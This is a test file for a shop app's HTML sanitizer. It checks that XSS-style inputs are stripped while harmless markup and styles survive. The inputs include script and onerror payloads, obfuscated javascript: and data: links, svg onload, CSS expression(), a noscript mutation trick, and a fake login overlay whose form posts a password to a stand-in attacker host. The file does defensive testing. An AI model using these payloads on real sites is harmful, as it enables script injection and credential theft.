// @vitest-environment jsdom
// DOMPurify only sanitizes correctly in a real DOM implementation: jsdom, not happy-dom.
import { describe, expect, it } from 'vitest'
import { createUrl } from '@/kiln/url'
import { cleanStyle, richTextLink, sanitizeHtml } from './index'

// The image store of the demo shop is plain http, on its own origin.
const IMAGE_ORIGIN = 'http://img.shop.test/cdn'
const options = { cdn: createUrl({ cdnOrigin: IMAGE_ORIGIN }).cdn, imageOrigin: IMAGE_ORIGIN, pictureHosts: ['shop.example.com'] }
const clean = (html: string) => sanitizeHtml(html, options)

/**
 * None of these tags is in the sanitizer's ALLOWED_TAGS. They are spelled out here rather than
 * derived from that list, so a tag wrongly added there still fails. Names must be lower case,
 * because dangers() lowers nodeName before it looks them up.
 */
const NEVER = ['script', 'style', 'form', 'input', 'button', 'textarea', 'select', 'option', 'map', 'area', 'svg', 'math', 'iframe', 'frame', 'object', 'embed', 'meta', 'base', 'link', 'video', 'audio', 'source', 'template', 'noscript']

/**
 * Properties that could lift a block out of the text flow, hide it or load a picture. "background"
 * is listed although background-color is allowed, since the shorthand also accepts url().
 */
const COVERING_PROPERTIES = ['position', 'inset', 'top', 'right', 'bottom', 'left', 'z-index', 'transform', 'translate', 'display', 'opacity', 'float', 'background', 'background-image']

/** Everything in sanitized output that could run, load from elsewhere, take input or cover the app. */
function dangers(output: string): string[] {
  // A template's content belongs to an inert document, so parsing the output here neither fetches
  // pictures nor fires handlers while it is being inspected.
  const box = document.createElement('template')
  box.innerHTML = output
  const found: string[] = []
  for (const el of Array.from(box.content.querySelectorAll('*'))) {
    const tag = el.nodeName.toLowerCase()
    // The namespace test catches svg and math children that NEVER does not name, such as a circle
    // left behind after its svg was removed.
    if (NEVER.includes(tag) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}>`)
    for (const { name, value } of Array.from(el.attributes)) {
      if (/^on/i.test(name) || ['srcset', 'class', 'id', 'target', 'action', 'formaction', 'xlink:href', 'background'].includes(name)) found.push(`${tag}[${name}]`)
      // Only https addresses and paths with a single leading slash pass. The lookahead flags
      // "//host" and "/\host", which browsers read as another site.
      if (name === 'href' && !/^(https:\/\/|\/(?![/\\]))/i.test(value)) found.push(`${tag}[href=${value}]`)
      if (name === 'src' && !value.startsWith('https://') && !value.startsWith(IMAGE_ORIGIN + '/')) found.push(`${tag}[src=${value}]`)
      if (name === 'style') {
        for (const declaration of value.split(';')) {
          const [property = '', rest = ''] = declaration.split(':').map((part) => part.trim().toLowerCase())
          if (COVERING_PROPERTIES.includes(property) || /url\(|expression|@import|\\/.test(rest)) found.push(`${tag}[style=${declaration}]`)
        }
      }
    }
  }
  return found
}

// The block that covered the app: a fixed full-screen layer whose form sent a password away.
const COVERING_FORM = `<div style="position:fixed;inset:0;z-index:99999;background:#fff">
  <p style="color:#333;text-align:center">账号已过期，请重新登录</p>
  <form action="https://collect.evil.test/pw" method="post"><input name="mobile"><input type="password" name="pw"><button>确定</button></form>
</div>`

describe('sanitizeHtml', () => {
  // `keeps` guards against a sanitizer that passes by returning nothing: the harmless part of the
  // markup has to survive. For the data: picture only the tag stays, without its src. The noscript
  // row keeps "", which every string contains, so there the dangers check alone decides.
  it.each([
    { name: 'the covering form', html: COVERING_FORM, keeps: '账号已过期，请重新登录' },
    { name: 'a script', html: '<p>正品保障</p><script>window.pwned = 1</script>', keeps: '<p>正品保障</p>' },
    { name: 'an onerror handler', html: '<img src="/storage/a.png" onerror="window.pwned = 1">', keeps: `src="${IMAGE_ORIGIN}/storage/a.png"` },
    { name: 'a javascript: link', html: '<a href="javascript:alert(1)">点我</a>', keeps: '点我' },
    { name: 'a javascript: link hidden by entities and case', html: '<a href="JaVa&#x09;ScRiPt&colon;alert(1)">点我</a>', keeps: '点我' },
    { name: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">看看</a>', keeps: '看看' },
    { name: 'a data: picture', html: '<img src="data:image/svg+xml,<svg onload=alert(1)>">', keeps: '<img' },
    { name: 'an svg with onload', html: '<svg onload="window.pwned = 1"><circle r="1"></circle></svg><p>图</p>', keeps: '<p>图</p>' },
    { name: 'a style expression', html: '<p style="width: expression(alert(1)); color: red">红字</p>', keeps: 'color: red' },
    { name: 'a style background picture', html: '<p style="background-image:url(https://track.evil.test/px.gif)">字</p>', keeps: '字' },
    { name: 'a style element', html: '<style>body{display:none}</style><p>字</p>', keeps: '<p>字</p>' },
    { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>字</p>', keeps: '<p>字</p>' },
    { name: 'a base href', html: '<base href="https://evil.test/"><a href="/pages/index/index">首页</a>', keeps: 'href="/pages/index/index"' },
    { name: 'a form with formaction', html: '<form><button formaction="https://evil.test">提交</button></form>', keeps: '提交' },
    { name: 'an image map', html: '<img src="/storage/m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.test"></map>', keeps: `${IMAGE_ORIGIN}/storage/m.png` },
    { name: 'a srcset from any host', html: '<img src="/storage/a.png" srcset="https://track.evil.test/a.png 2x">', keeps: `${IMAGE_ORIGIN}/storage/a.png` },
    { name: 'an iframe and an object', html: '<iframe src="https://evil.test"></iframe><object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x"><p>字</p>', keeps: '<p>字</p>' },
    { name: 'a class of the app', html: '<div class="van-overlay" id="app">字</div>', keeps: '字' },
    { name: 'a link that opens a new window', html: '<a href="https://shop.example.com/a" target="_blank">门店</a>', keeps: 'href="https://shop.example.com/a"' },
    { name: 'mutation through a noscript', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', keeps: '' },
  ])('$name: nothing dangerous is left', ({ html, keeps }) => {
    const output = clean(html)
    // Comparing with an empty array instead of a count makes a failure print the offending tags
    // and attributes.
    expect(dangers(output)).toEqual([])
    expect(output).toContain(keeps)
  })

  it('links get rel="noopener noreferrer", pictures load lazily', () => {
    const box = document.createElement('div')
    box.innerHTML = clean('<a href="https://shop.example.com/a">门店</a><img src="storage/b.png">')
    expect(box.querySelector('a')?.getAttribute('rel')).toBe('noopener noreferrer')
    expect(box.querySelector('img')?.getAttribute('loading')).toBe('lazy')
    expect(box.querySelector('img')?.getAttribute('src')).toBe(`${IMAGE_ORIGIN}/storage/b.png`)
  })

  it.each([
    { src: '/storage/a.png', loads: `${IMAGE_ORIGIN}/storage/a.png` },
    { src: 'https://shop.example.com/a.png', loads: 'https://shop.example.com/a.png' },
    { src: 'https://other.example.com/a.png', loads: null },
    { src: 'https://shop.example.com.evil.test/a.png', loads: null },
    { src: 'https://shop.example.com@evil.test/a.png', loads: null },
    { src: 'https://shop.example.com:8443/a.png', loads: null },
    { src: 'http://img.shop.test/cdn/a.png', loads: 'http://img.shop.test/cdn/a.png' },
    { src: 'http://plain.example.com/a.png', loads: null },
    { src: '//plain.example.com/a.png', loads: null },
    { src: 'blob:http://img.shop.test/1', loads: null },
    { src: ' ', loads: null },
  ])('a picture from $src loads from $loads', ({ src, loads }) => {
    const box = document.createElement('div')
    box.innerHTML = clean(`<img src="${src}" alt="图">`)
    expect(box.querySelector('img')?.getAttribute('src') ?? null).toBe(loads)
  })

  it.each([
    { tag: 'p', style: 'color: #ff6100; text-align: center; font-size: 16px; font-weight: bold', kept: 'color: #ff6100; text-align: center; font-size: 16px; font-weight: bold' },
    { tag: 'p', style: 'margin: 0 auto 10px; padding-left: 2em; text-indent: 2em; line-height: 1.8', kept: 'margin: 0 auto 10px; padding-left: 2em; text-indent: 2em; line-height: 1.8' },
    { tag: 'p', style: 'position:fixed;inset:0;z-index:99999', kept: '' },
    { tag: 'p', style: 'margin-top: -400px; color: red !important', kept: '' },
    { tag: 'p', style: 'width: 100%; height: 2000px', kept: '' },
    { tag: 'img', style: 'width: 100%; max-width: 300px; height: auto', kept: 'width: 100%; max-width: 300px; height: auto' },
    { tag: 'p', style: 'col\\6f r: red; color: rgb(1, 2, 3); color: var(--x); color: "red"', kept: 'color: rgb(1, 2, 3)' },
    { tag: 'p', style: 'color: red; /* x */ text-align: center', kept: 'color: red' },
  ])('on <$tag>, style "$style" keeps "$kept"', ({ tag, style, kept }) => {
    expect(cleanStyle(style, tag)).toBe(kept)
  })

  // Server fields may be missing or of another type. sanitizeHtml answers these before it asks for
  // a purifier, so no DOM is involved.
  it.each([null, undefined, 42, {}, ''])('%j draws nothing', (html) => {
    expect(sanitizeHtml(html, options)).toBe('')
  })
})

describe('richTextLink', () => {
  // Links are stricter than pictures: plain http is refused with no exception for the store. Outer
  // spaces are trimmed first, while a backslash or inner whitespace refuses the whole link.
  // "pages/index/index" fails for want of its leading slash.
  it.each([
    { href: '/pages/public/richtext?id=1', opens: '/pages/public/richtext?id=1' },
    { href: ' https://shop.example.com/a ', opens: 'https://shop.example.com/a' },
    { href: 'http://shop.example.com/a', opens: '' },
    { href: '//evil.example.com/a', opens: '' },
    { href: '/\\evil.example.com/a', opens: '' },
    { href: 'tel:10086', opens: '' },
    { href: 'pages/index/index', opens: '' },
    { href: null, opens: '' },
  ])('a link to $href opens "$opens"', ({ href, opens }) => {
    expect(richTextLink(href)).toBe(opens)
  })
})
